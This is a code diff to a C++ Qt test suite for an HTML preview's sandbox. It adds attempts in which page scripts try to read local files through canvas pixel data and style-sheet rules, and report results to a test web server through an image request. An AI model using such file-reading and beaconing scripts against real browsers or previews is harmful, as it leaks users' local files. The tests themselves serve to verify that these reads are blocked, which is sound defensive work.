@@ -40,7 +40,14 @@ QByteArray attemptScript(const QByteArray &name, const QByteArray &sameFolder, c
     else if (name == "xhr elsewhere")
         script = QByteArray(readByXhr).replace("URL", quotedElsewhere);
     else if (name == "fetch as a frame")
-        script = QByteArray(readByFetch).replace("URL", QByteArray(quotedElsewhere).replace("'file:", "'quillora-frame:"));
+        script = QByteArray(readByFetch).replace("URL", QByteArray(quotedElsewhere).replace("'file:", "'quillora-page:"));
+    else if (name == "canvas")
+        script = "try { const i = document.getElementById('immagineLocale'); const c = document.createElement('canvas');"
+                 " c.width = 7; c.height = 5; const g = c.getContext('2d'); g.drawImage(i, 0, 0);"
+                 " report('pixel ' + g.getImageData(0, 0, 1, 1).data.join(',')); } catch (e) { report('rifiutato ' + e); }";
+    else if (name == "style sheet rules")
+        script = "try { let t = ''; for (const s of document.styleSheets) for (const r of s.cssRules) t += r.cssText;"
+                 " report(t); } catch (e) { report('rifiutato ' + e); }";
     else if (name == "frame")
         script = "const f = document.createElement('iframe'); f.src = 'segreto.htm';"
                  " f.onload = () => { try { report(f.contentDocument.body.innerText); }"
@@ -98,7 +105,7 @@ void PreviewSafetyTest::init()
     QImage picture(7, 5, QImage::Format_RGB32);
     picture.fill(Qt::red);
     QVERIFY(picture.save(files->filePath(QStringLiteral("pagine/immagine.png"))));
-    TestSupport::writeBytes(files->filePath(QStringLiteral("pagine/stile.css")), "#locale { color: rgb(1, 2, 3); }");
+    TestSupport::writeBytes(files->filePath(QStringLiteral("pagine/stile.css")), "#locale { color: rgb(1, 2, 3); } #" + secretText + " { color: red; }");
     TestSupport::writeBytes(files->filePath(QStringLiteral("pagine/script.js")), "window.scriptLocale = 'caricato';");
     TestSupport::writeBytes(files->filePath(QStringLiteral("pagine/segreto.txt")), secretText);
     TestSupport::writeBytes(files->filePath(QStringLiteral("pagine/segreto.htm")), "<p>" + secretPage + "</p>");
@@ -143,6 +150,8 @@ QByteArray PreviewSafetyTest::pageWith(const QByteArray &script) const
            "<script src=\"script.js\"></script></head><body>"
            "<p id=\"locale\">locale</p><p id=\"remoto\">remoto</p>"
            "<img id=\"immagineLocale\" src=\"immagine.png\">"
+           "<img id=\"immagineAssoluta\" src=\""
+           + QUrl::fromLocalFile(files->filePath(QStringLiteral("pagine/immagine.png"))).toEncoded() + "\">"
            "<img id=\"immagineRemota\" src=\"" + web + "/foto.png\">"
            "<script>function report(text) { new Image().src = '" + web
            + "/raccolta?r=' + encodeURIComponent(text); }\n"
@@ -164,7 +173,8 @@ void PreviewSafetyTest::scriptsCannotReadFiles_data()
     QTest::addColumn<QByteArray>("attempt");
     QTest::addColumn<bool>("live");   // in the live preview, from the editor's text; else from the file
     for (const bool live : {false, true})
-        for (const char *name : {"fetch", "xhr", "fetch elsewhere", "xhr elsewhere", "fetch as a frame", "frame"})
+        for (const char *name : {"fetch", "xhr", "fetch elsewhere", "xhr elsewhere", "fetch as a frame", "canvas",
+                                 "style sheet rules", "frame"})
             QTest::addRow("%s%s", live ? "live, " : "", name) << QByteArray(name) << live;
 }
 
@@ -187,6 +197,7 @@ void PreviewSafetyTest::scriptsCannotReadFiles()
 
     // What the page links shows, from disk and from the web.
     QCOMPARE(evaluate(QStringLiteral("document.getElementById('immagineLocale').naturalWidth")).toInt(), 7);
+    QCOMPARE(evaluate(QStringLiteral("document.getElementById('immagineAssoluta').naturalWidth")).toInt(), 7);
     QCOMPARE(evaluate(QStringLiteral("document.getElementById('immagineRemota').naturalWidth")).toInt(),
              LocalWebServer::pictureWidth);
     QCOMPARE(evaluate(QStringLiteral("getComputedStyle(document.getElementById('locale')).color")).toString(),
